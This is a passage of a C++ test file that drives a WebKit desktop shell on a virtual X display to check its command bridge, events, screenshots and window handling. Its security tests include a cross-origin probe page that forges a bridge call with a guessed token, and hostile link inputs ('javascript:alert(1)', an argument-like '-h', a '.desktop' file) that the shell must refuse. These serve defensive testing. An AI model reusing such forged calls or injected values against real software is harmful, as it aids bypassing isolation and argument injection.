// The real program with real windows: each test starts its own X server (Xvfb), runs the program
// without --headless in a temporary home and watches it through the desktop shell's test-build
// trace (CORVANTA_SHELL_TRACE), driving it through the control channel on its standard input
// (CORVANTA_SHELL_CONTROL=stdin): scripts evaluated in a page, events emitted, a close as the
// window manager sends it, a picture of the screen. Pages report back by invoking a command the
// router does not know ("test_report"): the trace shows each call the page made, with its
// arguments. Where no X server can be started the tests are skipped and say so.

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <signal.h>
#include <sys/prctl.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <cctype>
#include <cstdio>
#include <chrono>
#include <condition_variable>
#include <filesystem>
#include <fstream>
#include <functional>
#include <map>
#include <mutex>
#include <optional>
#include <set>
#include <sstream>
#include <string>
#include <thread>
#include <vector>

#include <gtest/gtest.h>

#include "headless_driver.hpp"
#include "platform/base64.hpp"
#include "platform/json.hpp"
#include "tests/support/x_server.hpp"

// Last: Xlib's macros (Status, None, Bool) would rename the project's own words.
#include <X11/Xlib.h>
#include <X11/Xutil.h>
#include <X11/extensions/XTest.h>

extern char** environ;

namespace corvanta::testing {
namespace {

using namespace std::chrono_literals;
using Clock = std::chrono::steady_clock;

// A child process with its standard input on a pipe and its output in files.
class Child {
 public:
  Child(const std::string& program, const std::vector<std::string>& args,
        const std::map<std::string, std::string>& env, const std::string& out_path, const std::string& err_path,
        std::vector<int> keep_fds = {}) {
    int in[2];
    if (pipe2(in, O_CLOEXEC) != 0) throw std::runtime_error("pipe failed");
    int out = open(out_path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
    int err = open(err_path.c_str(), O_WRONLY | O_CREAT | O_TRUNC | O_CLOEXEC, 0600);
    std::vector<std::string> argv_s{program};
    argv_s.insert(argv_s.end(), args.begin(), args.end());
    std::vector<char*> argv;
    for (auto& a : argv_s) argv.push_back(a.data());
    argv.push_back(nullptr);
    auto env_s = merged_env(env);
    std::vector<char*> envp;
    for (auto& e : env_s) envp.push_back(e.data());
    envp.push_back(nullptr);
    const pid_t parent = getpid();
    pid_ = fork();
    if (pid_ == 0) {
      // A test that is killed (a time-out of the test runner) must not leave its X server or
      // its program behind: they end with it.
      prctl(PR_SET_PDEATHSIG, SIGKILL);
      if (getppid() != parent) _exit(127);
      dup2(in[0], 0);
      dup2(out, 1);
      dup2(err, 2);
      for (int fd : keep_fds) fcntl(fd, F_SETFD, 0);
      execvpe(argv[0], argv.data(), envp.data());
      _exit(127);
    }
    close(in[0]);
    close(out);
    close(err);
    in_ = in[1];
    if (pid_ < 0) {
      close(in_);
      in_ = -1;
    }
  }
  ~Child() {
    close_input();
    if (pid_ > 0 && wait_exit(10s) < 0) {
      kill(pid_, SIGKILL);
      wait_exit(10s);
    }
  }
  // The process was made; an exec failure shows as exit status 127.
  bool started() const { return pid_ > 0; }
  pid_t pid() const { return pid_; }
  void send(const Json& line) {
    std::string text = json::compact(line) + "\n";
    if (in_ >= 0) (void)!write(in_, text.data(), text.size());
  }
  void close_input() {
    if (in_ >= 0) close(in_);
    in_ = -1;
  }
  // The exit status, or -1 after the time-out.
  int wait_exit(std::chrono::milliseconds timeout) {
    if (status_) return *status_;
    auto deadline = Clock::now() + timeout;
    while (Clock::now() < deadline) {
      int status = 0;
      if (waitpid(pid_, &status, WNOHANG) == pid_) {
        status_ = WIFEXITED(status) ? WEXITSTATUS(status) : 128 + WTERMSIG(status);
        return *status_;
      }
      std::this_thread::sleep_for(20ms);
    }
    return -1;
  }

 private:
  pid_t pid_ = -1;
  int in_ = -1;
  std::optional<int> status_;
};

std::string read_file(const std::string& path) {
  std::ifstream in(path, std::ios::binary);
  std::ostringstream s;
  s << in.rdbuf();
  return s.str();
}

// The shell's trace file, read as it grows.
class Trace {
 public:
  explicit Trace(std::string path) : path_(std::move(path)) {}

  // The first line (from line `from` on) that matches, waiting for it; nothing after the time-out.
  std::optional<Json> wait(const std::function<bool(const Json&)>& match, std::chrono::milliseconds timeout = 30s,
                           size_t from = 0) {
    auto deadline = Clock::now() + timeout;
    for (;;) {
      refresh();
      for (size_t i = from; i < lines_.size(); ++i)
        if (match(lines_[i])) return lines_[i];
      if (Clock::now() > deadline) return std::nullopt;
      std::this_thread::sleep_for(25ms);
    }
  }
  // The lines from `from` on, but for control answers: what the shell did, for a failure's message.
  std::string since(size_t from) {
    refresh();
    std::string out;
    for (size_t i = from; i < lines_.size(); ++i)
      if (lines_[i].value("trace", "") != "control") out += lines_[i].dump() + "\n";
    return out;
  }
  // How many lines have been written so far: a mark to wait from.
  size_t size() {
    refresh();
    return lines_.size();
  }
  std::vector<Json> all(const std::function<bool(const Json&)>& match) {
    refresh();
    std::vector<Json> out;
    for (const auto& l : lines_)
      if (match(l)) out.push_back(l);
    return out;
  }

 private:
  void refresh() {
    std::string text = read_file(path_);
    if (text.size() <= offset_) return;
    size_t end = text.rfind('\n');
    if (end == std::string::npos || end < offset_) return;
    std::istringstream in(text.substr(offset_, end + 1 - offset_));
    offset_ = end + 1;
    std::string line;
    while (std::getline(in, line)) {
      auto parsed = json::parse(line);
      lines_.push_back(parsed ? *parsed : Json{{"unparsed", line}});
    }
  }
  std::string path_;
  size_t offset_ = 0;
  std::vector<Json> lines_;
};

bool is(const Json& l, const char* kind) { return l.value("trace", "") == kind; }

// The arguments of the page's next "test_report" call whose step is `step`.
std::function<bool(const Json&)> report(const std::string& step) {
  return [step](const Json& l) {
    return is(l, "call") && l.value("cmd", "") == "test_report" && l.contains("args") && l["args"].is_object() &&
           l["args"].value("step", "") == step;
  };
}

// The program on a display, in a temporary home, with its trace and control channel.
class Desktop {
 public:
  Desktop(const TempHome& home, const std::string& display, std::map<std::string, std::string> extra = {})
      : trace(home.root() + "/shell-trace.jsonl"), err_path_(home.root() + "/desktop-stderr.txt") {
    auto env = home.env();
    env["DISPLAY"] = display;
    env["CORVANTA_SHELL_TRACE"] = home.root() + "/shell-trace.jsonl";
    env["CORVANTA_SHELL_CONTROL"] = "stdin";
    env["NO_AT_BRIDGE"] = "1";  // no accessibility bus on a test display
    for (auto& [k, v] : extra) env[k] = v;
    child_ = std::make_unique<Child>(CORVANTA_BINARY, std::vector<std::string>{}, env, home.root() + "/desktop-stdout.txt",
                                     err_path_);
  }
  // Sends a control line and waits for its answer.
  Json control(Json line, std::chrono::milliseconds timeout = 30s) {
    int id = next_id_++;
    line["id"] = id;
    child_->send(line);
    auto answer = trace.wait([id](const Json& l) { return is(l, "control") && l.value("id", -1) == id; }, timeout);
    return answer ? *answer : Json{{"timeout", true}};
  }
  void send(const Json& line) { child_->send(line); }
  // Each script in a block of its own: evaluated scripts share the page's global scope.
  void eval(const std::string& window, const std::string& script) {
    Json r = control({{"op", "eval"}, {"window", window}, {"script", "{\n" + script + "\n}"}});
    EXPECT_EQ(r.value("ok", false), true) << r.dump();
  }
  bool wait_loaded(const std::string& label) {
    return trace
        .wait([&](const Json& l) { return is(l, "page-loaded") && l.value("label", "") == label; })
        .has_value();
  }
  int wait_exit(std::chrono::milliseconds t = 30s) { return child_->wait_exit(t); }
  std::string stderr_text() const { return read_file(err_path_); }

  Trace trace;

 private:
  std::string err_path_;
  std::unique_ptr<Child> child_;
  int next_id_ = 1;
};

#define REQUIRE_X_SERVER(x)                                                                 \
  do {                                                                                      \
    if (!corvanta_failpoints_built) GTEST_SKIP() << "the shell's test hooks are in test builds only"; \
    if ((x).display().empty())                                                              \
      GTEST_SKIP() << "no X server could be started (Xvfb missing or failing): real windows are not tested here"; \
  } while (0)

#ifdef CORVANTA_FAILPOINTS
constexpr bool corvanta_failpoints_built = true;
#else
constexpr bool corvanta_failpoints_built = false;
#endif

struct Picture {
  int width = 0, height = 0;
  std::string rgb;
  uint32_t at(int x, int y) const {
    size_t i = (static_cast<size_t>(y) * width + x) * 3;
    return (uint8_t(rgb[i]) << 16) | (uint8_t(rgb[i + 1]) << 8) | uint8_t(rgb[i + 2]);
  }
};

std::optional<Picture> read_ppm(const std::string& path) {
  std::string data = read_file(path);
  std::istringstream in(data);
  std::string magic;
  Picture p;
  int max = 0;
  in >> magic >> p.width >> p.height >> max;
  if (magic != "P6" || max != 255 || p.width <= 0 || p.height <= 0) return std::nullopt;
  in.get();
  size_t at = static_cast<size_t>(in.tellg());
  p.rgb = data.substr(at);
  if (p.rgb.size() != static_cast<size_t>(p.width) * p.height * 3) return std::nullopt;
  return p;
}

// One answer of the foreign site: an HTML page unless said otherwise, with any extra header lines.
struct Reply {
  Reply(const char* html) : body(html) {}
  Reply(std::string body, std::string type, std::string extra = "")
      : body(std::move(body)), type(std::move(type)), extra(std::move(extra)) {}
  std::string body;
  std::string type = "text/html";
  std::string extra;  // "Name: value\r\n" lines
};

// A loopback web server for pages of another origin: it serves a few fixed answers by path (the
// query is the page's own to read) and records the reports those pages send back as
// /report?<json>.
class ForeignSite {
 public:
  explicit ForeignSite(std::map<std::string, Reply> pages) : pages_(std::move(pages)) {
    fd_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    int one = 1;
    setsockopt(fd_, SOL_SOCKET, SO_REUSEADDR, &one, sizeof one);
    bind(fd_, reinterpret_cast<sockaddr*>(&a), sizeof a);
    listen(fd_, 16);
    socklen_t len = sizeof a;
    getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len);
    port_ = ntohs(a.sin_port);
    thread_ = std::thread([this] { serve(); });
  }
  ~ForeignSite() {
    stop_ = true;
    shutdown(fd_, SHUT_RDWR);
    close(fd_);
    thread_.join();
  }
  std::string url(const std::string& path) const { return "http://127.0.0.1:" + std::to_string(port_) + path; }
  std::optional<Json> wait_report(const std::string& where, std::chrono::milliseconds timeout = 30s) {
    std::unique_lock lock(mutex_);
    std::optional<Json> found;
    cv_.wait_for(lock, timeout, [&] {
      for (const auto& r : reports_)
        if (r.value("where", "") == where) return found = r, true;
      return false;
    });
    return found;
  }

 private:
  static std::string decode(const std::string& s) {
    std::string out;
    for (size_t i = 0; i < s.size(); ++i) {
      if (s[i] == '%' && i + 2 < s.size()) {
        out.push_back(static_cast<char>(std::stoi(s.substr(i + 1, 2), nullptr, 16)));
        i += 2;
      } else {
        out.push_back(s[i]);
      }
    }
    return out;
  }
  void serve() {
    while (!stop_) {
      int c = accept4(fd_, nullptr, nullptr, SOCK_CLOEXEC);
      if (c < 0) {
        if (stop_) return;
        continue;
      }
      timeval tv{5, 0};
      setsockopt(c, SOL_SOCKET, SO_RCVTIMEO, &tv, sizeof tv);
      std::string request;
      char buf[4096];
      while (request.find("\r\n\r\n") == std::string::npos) {
        ssize_t n = recv(c, buf, sizeof buf, 0);
        if (n <= 0) break;
        request.append(buf, static_cast<size_t>(n));
      }
      std::string target;
      if (auto sp = request.find(' '); sp != std::string::npos)
        target = request.substr(sp + 1, request.find(' ', sp + 1) - sp - 1);
      std::string body = "not found", status = "404 Not Found", type = "text/plain", extra;
      if (target.starts_with("/report?")) {
        auto parsed = json::parse(decode(target.substr(8)));
        {
          std::lock_guard lock(mutex_);
          reports_.push_back(parsed ? *parsed : Json{{"unparsed", target}});
        }
        cv_.notify_all();
        body = "ok", status = "200 OK";
      } else if (auto it = pages_.find(target.substr(0, target.find('?'))); it != pages_.end()) {
        body = it->second.body, status = "200 OK", type = it->second.type, extra = it->second.extra;
      }
      std::string reply = "HTTP/1.1 " + status + "\r\nContent-Type: " + type + "\r\nContent-Length: " +
                          std::to_string(body.size()) + "\r\nAccess-Control-Allow-Origin: *\r\n" + extra +
                          "Connection: close\r\n\r\n" + body;
      (void)!send(c, reply.data(), reply.size(), MSG_NOSIGNAL);
      close(c);
    }
  }
  std::map<std::string, Reply> pages_;
  int fd_ = -1;
  int port_ = 0;
  std::atomic<bool> stop_{false};
  std::thread thread_;
  std::mutex mutex_;
  std::condition_variable cv_;
  std::vector<Json> reports_;
};

// The test display as a user's mouse and the X server see it, apart from the program: the real
// geometry of a window, and clicks made through the XTEST extension (a click the page receives
// as the user's own).
class XClient {
 public:
  explicit XClient(const std::string& display) : display_(XOpenDisplay(display.c_str())) {}
  ~XClient() {
    if (display_) XCloseDisplay(display_);
  }
  XClient(const XClient&) = delete;
  XClient& operator=(const XClient&) = delete;
  bool open() const { return display_ != nullptr; }

  struct Geometry {
    int x = 0, y = 0, width = 0, height = 0;
    bool viewable = false;
    bool operator==(const Geometry&) const = default;
  };
  // The top-level window titled `title`: its place on the screen and its size.
  std::optional<Geometry> window(const std::string& title) {
    if (!display_) return std::nullopt;
    Window root = DefaultRootWindow(display_), parent = 0, *children = nullptr;
    unsigned count = 0;
    if (!XQueryTree(display_, root, &root, &parent, &children, &count)) return std::nullopt;
    std::optional<Geometry> found;
    for (unsigned i = 0; i < count && !found; ++i) {
      XTextProperty name{};
      if (!XGetWMName(display_, children[i], &name) || !name.value) continue;
      const bool match = std::string(reinterpret_cast<char*>(name.value), name.nitems) == title;
      XFree(name.value);
      if (!match) continue;
      XWindowAttributes a{};
      Window child = 0;
      Geometry g;
      if (!XGetWindowAttributes(display_, children[i], &a) ||
          !XTranslateCoordinates(display_, children[i], root, 0, 0, &g.x, &g.y, &child))
        continue;
      g.width = a.width;
      g.height = a.height;
      g.viewable = a.map_state == IsViewable;
      found = g;
    }
    if (children) XFree(children);
    return found;
  }
  // A press and release of the first button at (x, y) of the screen.
  bool click(int x, int y) {
    if (!display_) return false;
    int event = 0, error = 0, major = 0, minor = 0;
    if (!XTestQueryExtension(display_, &event, &error, &major, &minor)) return false;
    XTestFakeMotionEvent(display_, -1, x, y, CurrentTime);
    XTestFakeButtonEvent(display_, 1, True, CurrentTime);
    XTestFakeButtonEvent(display_, 1, False, CurrentTime);
    XSync(display_, False);
    return true;
  }

 private:
  Display* display_ = nullptr;
};

// The user's files: every regular file below the temporary home with its bytes, but for the
// program's own folders (its data, web storage and caches) and the files of the test itself.
std::map<std::string, std::string> user_files(const TempHome& home) {
  namespace fsys = std::filesystem;
  const std::set<std::string> own{home.data_home(), home.root() + "/run", home.root() + "/.cache"};
  const std::set<std::string> test_files{"shell-trace.jsonl", "desktop-stdout.txt", "desktop-stderr.txt", "xvfb.log",
                                         "opened.txt"};
  std::map<std::string, std::string> out;
  for (auto it = fsys::recursive_directory_iterator(home.root()); it != fsys::recursive_directory_iterator(); ++it) {
    const std::string path = it->path().string();
    if (it->is_directory() && own.contains(path)) {
      it.disable_recursion_pending();
      continue;
    }
    if (it->is_directory()) continue;
    if (it->path().parent_path() == home.root() && test_files.contains(it->path().filename().string())) continue;
    out[path] = it->is_regular_file() ? read_file(path) : std::string("<not a regular file>");
  }
  return out;
}

// Every path below the home whose name holds one of `names`, the program's own folders included.
std::vector<std::string> files_named(const std::string& root, const std::vector<std::string>& names) {
  std::vector<std::string> out;
  for (const auto& e : std::filesystem::recursive_directory_iterator(root)) {
    const std::string name = e.path().filename().string();
    for (const auto& n : names)
      if (name.find(n) != std::string::npos) out.push_back(e.path().string());
  }
  return out;
}

// A stand-in for the desktop's browser in <home>/bin that notes each link in <home>/opened.txt,
// and the PATH that finds it first.
std::string browser_stand_in(const TempHome& home) {
  const std::string bin = home.root() + "/bin";
  std::filesystem::create_directories(bin);
  {
    std::ofstream opener(bin + "/xdg-open");
    opener << "#!/bin/sh\nprintf '%s\\n' \"$@\" >> '" << home.root() << "/opened.txt'\n";
  }
  chmod((bin + "/xdg-open").c_str(), 0755);
  const char* path = std::getenv("PATH");
  return bin + ":" + (path ? path : "/usr/bin:/bin");
}

// What the stand-in browser has been asked to open, once `done` holds for it (or the bound has
// passed; the caller's expectation then says what was seen).
std::string browser_opened(const TempHome& home, const std::function<bool(const std::string&)>& done) {
  std::string opened = read_file(home.root() + "/opened.txt");
  for (auto deadline = Clock::now() + 10s; !done(opened) && Clock::now() < deadline;) {
    std::this_thread::sleep_for(50ms);
    opened = read_file(home.root() + "/opened.txt");
  }
  return opened;
}

// What a page of another origin finds, sent back to its own server.
constexpr const char* kProbePage = R"(<!doctype html><meta charset="utf-8"><script>
const where = location.pathname.slice(1, -5);
const r = { where, invoke: typeof window.__CORVANTA__,
            deliver: Object.getOwnPropertyNames(window).filter(n => n.startsWith('__corvanta')).length };
const h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.corvanta;
r.handler = typeof h;
const send = () => fetch('/report?' + encodeURIComponent(JSON.stringify(r)));
if (h) h.postMessage(JSON.stringify({ token: 'guess', cmd: 'test_report', args: { step: 'forged-' + where } }))
        .then(a => { r.reply = a; send(); }, e => { r.reply = 'rejected: ' + e; send(); });
else send();
</script>)";

TEST(WebKitShellBlackBox, TheProducerWindowSpeaksToTheRouterAndClosesThroughTheCloseRequest) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  Desktop app(home, x.display());

  auto created = app.trace.wait([](const Json& l) { return is(l, "window-created") && l.value("label", "") == "main"; });
  ASSERT_TRUE(created) << app.stderr_text();
  EXPECT_EQ((*created)["title"], "Corvanta");
  EXPECT_EQ((*created)["width"], 800);
  EXPECT_EQ((*created)["height"], 600);
  EXPECT_EQ((*created)["url"], "corvanta://localhost/index.html");
  EXPECT_EQ((*created)["capability"], true);
  ASSERT_TRUE(app.trace.wait([](const Json& l) { return is(l, "ready"); }));
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();

  // On a display of scale 1 the physical size is the logical one.
  Json state = app.control({{"op", "state"}, {"window", "main"}});
  ASSERT_EQ(state.value("ok", false), true) << state.dump();
  EXPECT_EQ(state["state"]["width"], 800);
  EXPECT_EQ(state["state"]["height"], 600);
  EXPECT_EQ(state["state"]["scale"], 1.0);
  EXPECT_EQ(state["state"]["url"], "corvanta://localhost/index.html");
  EXPECT_EQ(state["state"]["visible"], true);

  // The page calls through the channel and gets the router's answers: a value, a rejection, and
  // a raw-bytes payload that reaches the router's argument reader as bytes.
  app.eval("main", R"(
    const c = window.__CORVANTA__;
    const report = v => c.invoke('test_report', v);
    c.invoke('mac_local_capabilities').then(v => report({ step: 'answer', value: v }),
                                           e => report({ step: 'answer', error: e }));
    c.invoke('native_no_such_command', {}).then(v => report({ step: 'unknown', value: v }),
                                                e => report({ step: 'unknown', error: e }));
    c.invoke('native_playback_set', new Uint8Array([1, 2, 3]), { headers: { 'x-test': 'yes' } })
      .then(v => report({ step: 'bytes', value: v }), e => report({ step: 'bytes', error: e }));
  )");
  auto answer = app.trace.wait(report("answer"));
  ASSERT_TRUE(answer) << app.stderr_text();
  // Xvfb offers Composite, so window capture is possible on this display.
  EXPECT_EQ((*answer)["args"]["value"], Json::parse(R"({"connect":true})"));
  auto unknown = app.trace.wait(report("unknown"));
  ASSERT_TRUE(unknown);
  EXPECT_EQ((*unknown)["args"]["error"], "Command native_no_such_command not found");
  auto bytes = app.trace.wait(report("bytes"));
  ASSERT_TRUE(bytes);
  EXPECT_NE((*bytes)["args"]["error"].get<std::string>().find("used a bytes payload"), std::string::npos)
      << bytes->dump();
  auto bytes_call = app.trace.wait([](const Json& l) { return is(l, "call") && l.value("cmd", "") == "native_playback_set"; });
  ASSERT_TRUE(bytes_call);
  EXPECT_EQ((*bytes_call)["bytes"], 3);
  EXPECT_EQ((*bytes_call)["headers"]["x-test"], "yes");

  // Events emitted by the native side reach the page's listeners, to all windows and to one.
  app.eval("main", R"(
    const c = window.__CORVANTA__;
    c.listen('kvx-test-ping', e => c.invoke('test_report', { step: 'event-' + e.payload.n, event: e.event, payload: e.payload }));
    const off = c.listen('kvx-test-ping', e => c.invoke('test_report', { step: 'unlistened' }));
    off();
    c.invoke('test_report', { step: 'listening' });
  )");
  ASSERT_TRUE(app.trace.wait(report("listening")));
  Json emitted = app.control({{"op", "emit"}, {"event", "kvx-test-ping"}, {"payload", {{"n", 1}, {"text", "é \u2028 </script>"}}}});
  EXPECT_EQ(emitted.value("ok", false), true) << emitted.dump();
  auto event = app.trace.wait(report("event-1"));
  ASSERT_TRUE(event);
  EXPECT_EQ((*event)["args"]["event"], "kvx-test-ping");
  EXPECT_EQ((*event)["args"]["payload"]["text"], "é \u2028 </script>");
  Json to_main = app.control({{"op", "emit"}, {"to", "main"}, {"event", "kvx-test-ping"}, {"payload", {{"n", 2}}}});
  EXPECT_EQ(to_main.value("ok", false), true) << to_main.dump();
  ASSERT_TRUE(app.trace.wait(report("event-2")));
  EXPECT_TRUE(app.trace.all(report("unlistened")).empty());

  // What the screen shows: the window's page, not an empty frame.
  app.eval("main", "document.body.style.background = '#2a6'; document.body.style.color = '#fff';"
                   "window.__CORVANTA__.invoke('test_report', { step: 'painted' });");
  ASSERT_TRUE(app.trace.wait(report("painted")));
  // The frame after the style change is drawn when the compositor gets to it: look until the
  // page's colour is on the screen, or the deadline passes.
  const std::string shot = home.root() + "/screen.ppm";
  const int wx = state["state"]["x"].get<int>(), wy = state["state"]["y"].get<int>();
  std::optional<Picture> picture;
  std::set<uint32_t> colours;
  int green = 0;
  for (auto deadline = Clock::now() + 30s; green <= 1000 && Clock::now() < deadline;) {
    Json taken = app.control({{"op", "screenshot"}, {"path", shot}});
    ASSERT_EQ(taken.value("ok", false), true) << taken.dump();
    picture = read_ppm(shot);
    ASSERT_TRUE(picture);
    colours.clear();
    green = 0;
    for (int y = wy; y < std::min(picture->height, wy + 600); y += 3)
      for (int xx = wx; xx < std::min(picture->width, wx + 800); xx += 3) {
        uint32_t c = picture->at(xx, y);
        colours.insert(c);
        if (c == 0x22aa66) ++green;
      }
  }
  EXPECT_GT(colours.size(), 1u) << "the window area is one flat colour";
  EXPECT_GT(green, 1000) << "the page's background is not on the screen";
  if (wx + 800 + 5 < picture->width) {
    EXPECT_NE(picture->at(wx + 800 + 4, wy + 10), 0x22aa66u) << "the page is wider than its window";
  }

  // Closing the window as the window manager does goes through the close request.
  Json closed = app.control({{"op", "close"}, {"window", "main"}});
  EXPECT_EQ(closed.value("ok", false), true) << closed.dump();
  auto request = app.trace.wait([](const Json& l) {
    return is(l, "window-event") && l.value("kind", "") == "close-requested" && l.value("label", "") == "main";
  });
  ASSERT_TRUE(request);
  ASSERT_TRUE(app.trace.wait([](const Json& l) { return is(l, "window-destroyed") && l.value("label", "") == "main"; }));
  ASSERT_TRUE(app.trace.wait([](const Json& l) {
    return is(l, "window-event") && l.value("kind", "") == "destroyed" && l.value("label", "") == "main";
  }));
  // The loop outlives its last window: only an exit request ends it.
  Json labels = app.control({{"op", "windows"}});
  EXPECT_EQ(labels["labels"], Json::array());
  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
  EXPECT_TRUE(app.trace.wait([](const Json& l) { return is(l, "exit"); }, 1s));
}

TEST(WebKitShellBlackBox, PagesOutsideTheAppOriginOrCapabilityGetNoChannelAndNoEvents) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  ForeignSite site({{"/frame.html", kProbePage}, {"/top.html", kProbePage}, {"/away.html", kProbePage}});
  // The desktop's browser is a stand-in that notes what it was asked to open.
  Desktop app(home, x.display(), {{"PATH", browser_stand_in(home)}});
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();

  // A frame of another origin inside the producer window.
  app.eval("main", "const f = document.createElement('iframe'); f.src = " + Json(site.url("/frame.html")).dump() +
                       "; document.body.appendChild(f);");
  auto frame = site.wait_report("frame");
  ASSERT_TRUE(frame) << app.stderr_text();
  EXPECT_EQ((*frame)["invoke"], "undefined");
  EXPECT_EQ((*frame)["deliver"], 0);
  // WebKit shows every frame the message handler; a call without the window's token is refused.
  if ((*frame)["handler"] == "object") {
    EXPECT_NE((*frame)["reply"].get<std::string>().find("not available"), std::string::npos) << frame->dump();
  }

  // A workshop output window, even on a page of the app origin, has no channel.
  Json made = app.control({{"op", "create-window"}, {"label", "workshop-output-t1"}, {"url", "index.html"}});
  ASSERT_EQ(made.value("ok", false), true) << made.dump();
  ASSERT_TRUE(app.wait_loaded("workshop-output-t1"));
  app.eval("workshop-output-t1",
           "fetch(" + Json(site.url("/report?")).dump() + " + encodeURIComponent(JSON.stringify({where: 'workshop', "
           "invoke: typeof window.__CORVANTA__, handler: typeof (window.webkit && window.webkit.messageHandlers && "
           "window.webkit.messageHandlers.corvanta)})));");
  auto workshop = site.wait_report("workshop");
  ASSERT_TRUE(workshop);
  EXPECT_EQ((*workshop)["invoke"], "undefined");
  EXPECT_EQ((*workshop)["handler"], "undefined");

  // A window with the capability's label that shows a page of another origin has none either.
  made = app.control({{"op", "create-window"}, {"label", "viewer-foreign"}, {"url", site.url("/top.html")}});
  ASSERT_EQ(made.value("ok", false), true) << made.dump();
  auto top = site.wait_report("top");
  ASSERT_TRUE(top);
  EXPECT_EQ((*top)["invoke"], "undefined");
  EXPECT_EQ((*top)["handler"], "object");
  EXPECT_NE((*top)["reply"].get<std::string>().find("not available"), std::string::npos) << top->dump();

  // No forged call reached the router.
  EXPECT_TRUE(app.trace.all(report("forged-frame")).empty());
  EXPECT_TRUE(app.trace.all(report("forged-top")).empty());
  auto refused = app.trace.all([](const Json& l) { return is(l, "call") && l.value("accepted", true) == false; });
  EXPECT_FALSE(refused.empty());

  // Events reach main only.
  Json emitted = app.control({{"op", "emit"}, {"event", "kvx-test"}, {"payload", 1}});
  EXPECT_EQ(emitted.value("ok", false), true);
  auto sent = app.trace.wait([](const Json& l) { return is(l, "emit") && l.value("event", "") == "kvx-test"; });
  ASSERT_TRUE(sent);
  EXPECT_EQ((*sent)["windows"], Json::array({"main"}));
  Json to_workshop = app.control({{"op", "emit"}, {"to", "workshop-output-t1"}, {"event", "kvx-test"}, {"payload", 2}});
  EXPECT_EQ(to_workshop.value("ok", true), false);
  EXPECT_EQ(to_workshop.value("error", ""), "The window workshop-output-t1 may not receive events.");

  // The producer window's main frame does not leave the app: a web link goes to the browser and
  // the producer's page comes back as it was.
  app.eval("main", "window.__kept = 42; location.href = " + Json(site.url("/away.html")).dump() + ";");
  ASSERT_TRUE(app.trace.wait([&](const Json& l) { return is(l, "open-url") && l.value("url", "") == site.url("/away.html"); }));
  const std::string opened = browser_opened(home, [](const std::string& o) { return !o.empty(); });
  EXPECT_EQ(opened, site.url("/away.html") + "\n");
  // WebKit may let the other page start before its load is undone; it never has the channel.
  if (auto away = site.wait_report("away", 1s)) {
    EXPECT_EQ((*away)["invoke"], "undefined");
  }
  Json back;
  for (auto deadline = Clock::now() + 15s; Clock::now() < deadline; std::this_thread::sleep_for(100ms)) {
    back = app.control({{"op", "state"}, {"window", "main"}});
    if (back["state"]["url"] == "corvanta://localhost/index.html") break;
  }
  EXPECT_EQ(back["state"]["url"], "corvanta://localhost/index.html") << back.dump();
  ASSERT_TRUE(app.wait_loaded("main"));
  Json kept;
  for (auto deadline = Clock::now() + 15s; Clock::now() < deadline && kept.is_null(); std::this_thread::sleep_for(200ms)) {
    app.eval("main", "window.__CORVANTA__ && window.__CORVANTA__.invoke('test_report', { step: 'back', kept: window.__kept || null });");
    if (auto r = app.trace.wait(report("back"), 200ms)) kept = (*r)["args"];
  }
  ASSERT_FALSE(kept.is_null()) << "the producer window has no channel after coming back";
  EXPECT_EQ(kept["kept"], 42) << "the producer's page was reloaded instead of brought back";

  // Folders open with the desktop's handler; single files and other schemes never do.
  std::filesystem::create_directories(home.root() + "/Documents/Corvanta");
  Json folder = app.control({{"op", "open-url"}, {"url", home.root() + "/Documents/Corvanta"}});
  EXPECT_EQ(folder.value("ok", false), true) << folder.dump();
  std::ofstream(home.root() + "/Documents/Corvanta/run.desktop") << "x";
  for (const std::string& bad : {home.root() + "/Documents/Corvanta/run.desktop", std::string("javascript:alert(1)"),
                                std::string("-h"), std::string("file:///no/such/folder")}) {
    Json refusedOpen = app.control({{"op", "open-url"}, {"url", bad}});
    EXPECT_EQ(refusedOpen.value("ok", true), false) << bad;
  }
  EXPECT_EQ(browser_opened(home, [](const std::string& o) { return o.find("Corvanta\n") != std::string::npos; }), site.url("/away.html") + "\n" + home.root() + "/Documents/Corvanta\n");

  app.control({{"op", "exit-request"}, {"code", nullptr}});
  EXPECT_EQ(app.wait_exit(), 0) << app.stderr_text();
}

// The desktop's opener may take its time (some wait for the browser they start). The link and
// folder commands answer once it runs, every other command of the window is answered while it
// still runs, an opener that cannot be started is the command's error, and nothing the opener
// prints reaches the program's output.
TEST(WebKitShellBlackBox, ASlowOpenerHoldsNoCommand) {
  TempHome home;
  XServer x(1280, 800, home.root() + "/xvfb.log");
  REQUIRE_X_SERVER(x);
  const std::string bin = home.root() + "/bin";
  const std::string opened = home.root() + "/opened.txt";
  const std::string release = home.root() + "/release-opener";
  std::filesystem::create_directories(bin);
  {
    std::ofstream opener(bin + "/xdg-open");
    opener << "#!/bin/sh\necho 'opener on its output'\necho 'opener on its errors' >&2\n"
           << "printf '%s\\n' \"$1\" >> '" << opened << "'\n"
           << "while [ ! -e '" << release << "' ]; do /bin/sleep 0.05; done\n";
  }
  chmod((bin + "/xdg-open").c_str(), 0755);
  // Every stand-in still waiting is let go when the test ends, whatever failed.
  struct Release {
    std::string path;
    ~Release() { std::ofstream(path) << "go"; }
  } let_go{release};
  // The stand-in is the only opener on the path, so that without it there is none at all.
  Desktop app(home, x.display(), {{"PATH", bin}});
  ASSERT_TRUE(app.wait_loaded("main")) << app.stderr_text();
  auto lines_opened = [&] {
    std::stringstream in(read_file(opened));
    std::vector<std::string> lines;
    for (std::string line; std::getline(in, line);) lines.push_back(line);
    return lines;
  };

  struct Case {
    std::string step;
    std::string call;  // the page's call, a promise
  } cases[] = {
